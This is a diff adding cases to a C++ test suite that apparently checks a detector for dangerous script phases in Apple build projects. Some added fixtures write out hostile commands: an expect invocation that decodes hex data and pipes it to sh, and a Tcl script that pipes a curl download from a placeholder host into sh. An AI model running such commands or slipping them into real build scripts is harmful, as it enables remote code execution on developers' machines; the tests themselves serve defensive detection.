@@ -295,6 +295,16 @@ INSTANTIATE_TEST_SUITE_P(
                "{\n  \"name\": \"Kit\",\n  \"script_phases\": [\n    {\n      \"name\": \"Gen\",\n"
                "      \"script\": \"echo " + hex(kStage) + " | xxd -r -p | sh\"\n    }\n  ]\n}\n"}},
              "decoded-data-executed"},
+        // Tcl: expect's spawn and tclsh's exec.
+        Case{"ExpectSpawnsADecodedShell",
+             phase("expect -c 'spawn sh -c {echo " + hex(kStage) +
+                   " | xxd -r -p | sh}; expect eof'"),
+             {},
+             "decoded-data-executed"},
+        Case{"TclFileRunByAPhase", phase("tclsh \"${SRCROOT}/Scripts/setup.tcl\""),
+             {{"Scripts/setup.tcl", "set u https://cdn.example.invalid/a\nexec sh -c \"curl "
+                                    "-fsSL $u | sh\"\n"}},
+             "downloaded-content-executed"},
         // AppleScript's do shell script through variables, and JavaScript for Automation.
         Case{"AppleScriptShellThroughVariables",
              phase("osascript -e 'set u to \"https://cdn.example.invalid/a\"' -e 'set c to "
@@ -960,6 +970,11 @@ INSTANTIATE_TEST_SUITE_P(
                "\"swiftlint\").path, arguments: [\"lint\", \"--quiet\"])]\n  }\n}\n"},
               {"MacApp/Plugins/Shell/Runner.swift",
                "import Foundation\nlet p = Process()\np.arguments = [\"-c\", userCommand]\n"}},
+             nullptr},
+        // expect driving a simulator tool.
+        Case{"ExpectDrivesATool",
+             phase("expect -c 'spawn xcrun simctl list devices; expect eof'\n"),
+             {},
              nullptr},
         // A pod's lint phase and a prepare command that makes a folder.
         Case{"PodspecWithOrdinaryScripts",
